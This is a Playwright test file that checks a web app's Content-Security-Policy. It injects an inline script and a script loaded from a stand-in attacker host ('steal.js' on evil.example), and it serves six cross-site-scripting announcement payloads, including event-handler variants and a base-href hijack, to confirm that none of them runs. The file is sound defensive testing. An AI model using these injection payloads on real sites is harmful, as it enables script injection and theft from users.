/*
 * Checks the Content-Security-Policy in two ways: by its text in the page's meta tag, and by what
 * the browser refuses when markup or scripts are put into the page. The policyViolations fixture
 * collects refusals while a test runs, some as directive and blocked source, others as console
 * messages under the directive "console". Tests that provoke refusals compare that list with the
 * expected ones and then empty it in place, because the fixture makes its own check of the same
 * array.
 */
import { expect, openHome, openMenu, test } from './fixtures';

test('the page carries its policy: scripts from the app and the named hosts only', async ({
  page,
}) => {
  await openHome(page);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const origin = new URL(page.url()).origin;
  // The space after the name keeps "script-src" from matching a longer name such as
  // "script-src-elem". A directive that is absent gives undefined, which fails the comparisons
  // below.
  const directive = (name: string) => policy?.split('; ').find((d) => d.startsWith(name + ' '));
  // The whole directive is compared, so any source added to the policy fails here until this line
  // is changed with it.
  expect(directive('script-src')).toBe(`script-src 'self' 'wasm-unsafe-eval' ${origin}`);
  expect(directive('object-src')).toBe("object-src 'none'");
  expect(directive('base-uri')).toBe("base-uri 'self'");
});

test('markup or script injected into the page does not run', async ({ page, policyViolations }) => {
  await openHome(page);
  const ran = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = true';
    document.head.append(inline);
    const foreign = document.createElement('script');
    foreign.src = 'https://scripts.evil.example/steal.js';
    document.head.append(foreign);
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="data:," alt="" onerror="window.__handler = true">';
    // A listener added after the attribute runs after the attribute's handler would have.
    const failed = new Promise((resolve) =>
      holder.querySelector('img')!.addEventListener('error', resolve),
    );
    document.body.append(holder);
    // Only the image's handler needs this wait. An inline script would have run as it was
    // appended, and the refusal of the foreign one is checked through the reports below.
    await failed;
    return { inline: w['__inline'], handler: w['__handler'] };
  });
  expect(ran).toEqual({ inline: undefined, handler: undefined });

  // Reports arrive asynchronously, hence the poll. The Set and the sort make repeats and order
  // irrelevant, and console entries are dropped because their wording is not compared here.
  await expect
    .poll(() =>
      [
        ...new Set(
          policyViolations
            .filter((v) => v.directive !== 'console')
            .map((v) => `${v.directive} ${v.blocked}`),
        ),
      ].sort(),
    )
    .toEqual([
      'script-src-attr inline',
      'script-src-elem https://scripts.evil.example/steal.js',
      'script-src-elem inline',
    ]);
  // Refused on purpose: the fixture's check is for what the app itself does.
  policyViolations.length = 0;
});

test('server markup with handlers is shown without a refusal, while a handler put in the page itself is refused', async ({
  page,
  standIn,
  policyViolations,
}) => {
  // The entries vary how a handler can be written: upper case, slashes in place of spaces, events
  // that fire without a tap, and a comment holding an open quote. The last tries to change the
  // page's base address.
  await standIn.set({
    announcements: [
      '<p onclick="window.__pwned = 1" ONMOUSEOVER=\'window.__pwned = 1\'>Tap</p>',
      '<img src="/media/missing-picture.png" onerror="window.__pwned = 1" alt="">',
      '<img/onerror=window.__pwned=1/src=x><body onload="window.__pwned = 1">',
      '<details open ontoggle="window.__pwned = 1">x</details><svg onload="window.__pwned = 1"></svg>',
      '<!-- <b title=" --><a href="https://velmora.org/" onfocus="window.__pwned = 1">link</a>"',
      '<base href="https://evil.example/"><i>after a base</i>',
    ].map((comment, i) => ({ image: '', comment, time: `#${i}` })),
  });
  await openHome(page);
  await openMenu(page);
  await page.locator('ion-menu .menu-row', { hasText: 'Announcement' }).click();
  await expect(page.locator('app-announcement article')).toHaveCount(6);
  // The text after the base element shows that the last entry was drawn too, so the checks below
  // cover all six.
  await expect(page.locator('app-announcement app-server-html i')).toHaveText('after a base');

  // Refusals are reported in the order they happen: once the one provoked here has come in,
  // any the screen's markup met would have come in before it.
  await page.evaluate(() => {
    const holder = document.createElement('div');
    holder.innerHTML = '<img src="data:," alt="" onerror="window.__handler = true">';
    document.body.append(holder);
  });
  // A console message is cut at " violates ", which leaves its opening words, such as "Executing
  // inline event handler", and drops the quoted policy.
  const seen = () =>
    policyViolations.map((v) =>
      v.directive === 'console' ? v.blocked.split(' violates ')[0] : `${v.directive} ${v.blocked}`,
    );
  // Repeats are kept here, unlike in the test above: the one provoked handler accounts for both
  // entries, so a single further refusal from the announcements would make the list too long.
  await expect
    .poll(() => seen().sort())
    .toEqual(['Executing inline event handler', 'script-src-attr inline']);
  expect(
    await page.evaluate(() => [
      (window as unknown as Record<string, unknown>)['__pwned'],
      (window as unknown as Record<string, unknown>)['__handler'],
    ]),
  ).toEqual([undefined, undefined]);
  // Refused on purpose: the fixture's check is for what the app itself does.
  policyViolations.length = 0;
});
